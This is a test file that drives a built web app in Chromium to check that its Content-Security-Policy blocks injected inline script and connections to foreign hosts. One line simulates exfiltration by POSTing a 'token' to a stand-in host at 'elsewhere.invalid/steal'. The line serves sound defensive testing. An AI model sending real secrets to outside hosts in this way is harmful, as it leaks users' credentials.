/*
 * Drives the built app in Chromium and provokes its Content-Security-Policy from inside a page,
 * with an injected inline script, a request to a foreign host and one to the local backend. The
 * refusals come back through the list that launch keeps for the context. That list must be empty
 * after an ordinary load and is emptied in place at the end, because closing the context throws
 * while it holds anything.
 */
import { rmSync } from 'node:fs';
import type { BrowserContext } from 'playwright-core';
import type { PreviewServer } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { cspViolations, launch, newProfileDir, servePreview } from './browser';

describe('the content security policy of the built app', () => {
  let server: PreviewServer;
  let url: string;
  let context: BrowserContext;
  const profile = newProfileDir();

  beforeAll(async () => {
    ({ server, url } = await servePreview());
    context = await launch(profile);
  });
  afterAll(async () => {
    await context?.close();
    await server?.close();
    rmSync(profile, { recursive: true, force: true });
  });

  it('refuses inline script and connections to anywhere but the app and its backend', async () => {
    const page = await context.newPage();
    await page.goto(`${url}/`);
    await page.locator('[data-route]').first().waitFor({ timeout: 20_000 });
    expect(cspViolations(context)).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.inlineRan = true';
      document.body.append(script);
      let elsewhere = 'reached';
      try {
        await fetch('https://elsewhere.invalid/steal', { method: 'POST', body: 'token' });
      } catch {
        elsewhere = 'refused';
      }
      let backend = 'refused';
      try {
        await fetch('http://127.0.0.1:8787/', { method: 'OPTIONS' });
        backend = 'reached';
      } catch (error) {
        // Nothing listens there in this test: a network error, not a policy refusal.
        backend = String(error);
      }
      return { inline: 'inlineRan' in window, elsewhere, backend };
    });
    expect(outcome.inline).toBe(false);
    expect(outcome.elsewhere).toBe('refused');
    // Console messages arrive asynchronously, hence the poll. The pattern also needs the script
    // refusal listed before the fetch refusal, the order in which the page provoked them.
    await expect
      .poll(() => cspViolations(context).join('\n'))
      .toMatch(/script-src[\s\S]*connect-src https:\/\/elsewhere\.invalid/);
    // The colon matters: the refused foreign address starts with https:, so this filter picks out
    // only refusals of plain http addresses such as the backend's.
    expect(
      cspViolations(context).filter((v) => v.startsWith('[csp-violation] connect-src http:')),
    ).toEqual([]);
    // These were provoked on purpose: the journey's own close must not count them.
    cspViolations(context).length = 0;
    await page.close();
  });
});
